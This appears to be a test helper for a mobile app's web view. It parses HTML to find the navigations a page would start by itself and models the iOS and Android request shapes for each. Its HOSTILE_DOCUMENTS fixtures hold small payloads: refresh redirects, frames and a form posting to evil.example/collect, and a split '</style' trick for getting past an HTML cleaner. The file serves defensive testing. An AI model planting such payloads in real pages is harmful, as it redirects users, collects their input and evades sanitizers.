/* What a web view would do with an information page by itself, as the tests
 * play it: a web view has no engine in jest, so the page handed to it is read
 * for every load it would start, and each is put to the screen's decision in
 * the request shape of each phone. */
import { parseDocument } from 'htmlparser2';

type Element = { name: string; attribs: Record<string, string>; children: Element[] };
function elementsOf(html: string): Element[] {
  const found: Element[] = [];
  const pending = [...(parseDocument(html).children as unknown as Element[])];
  while (pending.length > 0) {
    const node = pending.pop()!;
    if (typeof node.name !== 'string') continue;
    found.push(node);
    pending.push(...node.children);
  }
  return found;
}

export type Load = { url: string; by: 'page' | 'frame' | 'form' | 'tap' };
/**
 * What a web view does with a page by itself (a refresh, a frame or an
 * embedded object loading, a form sent from its button) and what each link
 * tapped asks, relative addresses taken against the page's base.
 */
export function loadsOf(page: string): Load[] {
  const elements = elementsOf(page);
  const base = elements.find((element) => element.name === 'base')?.attribs.href;
  const address = (url: string) => (base ? new URL(url, base).href : url);
  return elements.flatMap((element): Load[] => {
    const { name, attribs } = element;
    const refresh = /url\s*=\s*['"]?([^'"]+)/i.exec(attribs.content ?? '');
    if (name === 'meta' && /refresh/i.test(attribs['http-equiv'] ?? '') && refresh)
      return [{ url: address(refresh[1]!), by: 'page' }];
    if (['iframe', 'frame', 'embed'].includes(name) && attribs.src)
      return [{ url: address(attribs.src), by: 'frame' }];
    if (name === 'object' && attribs.data) return [{ url: address(attribs.data), by: 'frame' }];
    if (name === 'form' && attribs.action) return [{ url: address(attribs.action), by: 'form' }];
    if (name === 'a' && attribs.href && !attribs.href.startsWith('#'))
      return [{ url: address(attribs.href), by: 'tap' }];
    return [];
  });
}

// The requests each phone sends before a load: iOS says how it started and
// whether it is the top frame; Android says neither.
export const PAGE_REQUESTS = {
  iOS: ({ url, by }: Load) => ({
    url,
    isTopFrame: by !== 'frame',
    navigationType: { page: 'other', frame: 'other', form: 'formsubmit', tap: 'click' }[by],
  }),
  Android: ({ url }: Load) => ({ url }),
};

/** Documents that would open something by themselves, each with what it tries. */
export const HOSTILE_DOCUMENTS: [name: string, html: string][] = [
  ['a refresh', '<meta http-equiv="refresh" content="0; url=tel:0400000000">'],
  ['a delayed refresh', '<meta http-equiv="Refresh" content="5;URL=\'https://evil.example/\'">'],
  ['a frame', '<iframe src="https://evil.example/frame"></iframe>'],
  ['a frame set', '<frameset><frame src="mailto:x@evil.example"></frameset>'],
  [
    'an object and an embed',
    '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
  ],
  [
    'a form',
    '<form action="https://evil.example/collect"><input name="q" value="x"><button>Send</button></form>',
  ],
  ['a base address', '<base href="https://evil.example/"><a href="next">Next</a>'],
  // A style whose text once rebuilt its own end when a cleaner cut `</style` out of it.
  [
    'a refresh after a split end of style',
    '<style></st</styleyle><meta http-equiv="refresh" content="0;url=https://evil.example/"></style>',
  ],
  [
    'a frame after a split end of style',
    '<STYLE></ST</STYLEYLE><iframe src="https://evil.example/frame"></iframe></style>',
  ],
  [
    'a form after a split end of style',
    '<style></st</styleyle><form action="https://evil.example/collect"><button>Send</button></form></style>',
  ],
];
